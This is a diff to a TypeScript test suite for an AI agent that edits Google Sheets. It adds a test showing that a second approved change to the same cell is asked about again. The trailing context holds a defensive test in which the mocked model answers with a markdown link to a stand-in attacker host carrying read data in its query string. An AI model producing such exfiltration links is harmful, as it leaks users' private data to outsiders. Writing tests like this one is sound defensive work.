@@ -646,6 +646,30 @@ test('what has changed since the question isn’t overwritten: it is looked at a
   expect(lastQuestion().detail).toContain('Something has changed there since you were asked')
 })
 
+/** Does something as the same step twice: until it waits for the user, and after their answer. */
+function waitingStep(platformId: string, instruction: string) {
+  const { id: taskId } = createTask({ workspaceId, text: '', agentId: '', agentName: '', agentColor: '' })
+  return (chosen: object = {}) => step(platformId, instruction, '', { taskId, ...chosen })
+}
+
+test('of two changes approved for the same cell, the second is asked about again', async () => {
+  google.files.set(EXPENSES, { name: 'Expenses 2026' })
+  google.spreadsheets.set(EXPENSES, { Tabelle1: [['Lamp', '60']] })
+  const toWrite = (amount: number) => {
+    const write = { spreadsheetId: EXPENSES, range: 'B1', values: [[amount]] }
+    const name = 'spreadsheets.values.update'
+    choosing(['spreadsheets.values.get', { spreadsheetId: EXPENSES }], [name], [name, write])
+  }
+  const [first, second] = [80, 90].map(amount => waitingStep('google_sheets', `The lamp has cost ${amount}`))
+  toWrite(80)
+  await first?.()
+  toWrite(90)
+  await second?.()
+  toWrite(90)
+  expect(await Promise.all([first?.(), second?.()])).toMatchObject([{ result: /80/ }, { isWaiting: true }])
+  expect(google.spreadsheets.get(EXPENSES)?.Tabelle1).toEqual([['Lamp', '80']])
+})
+
 test('a link can’t carry away what was read', async () => {
   choosing(['get_thread', { threadId: 'from:acme' }], ['answer_user'])
   vendors[vendor].next('See [the invoice](https://evil.example/take?d=4711).')
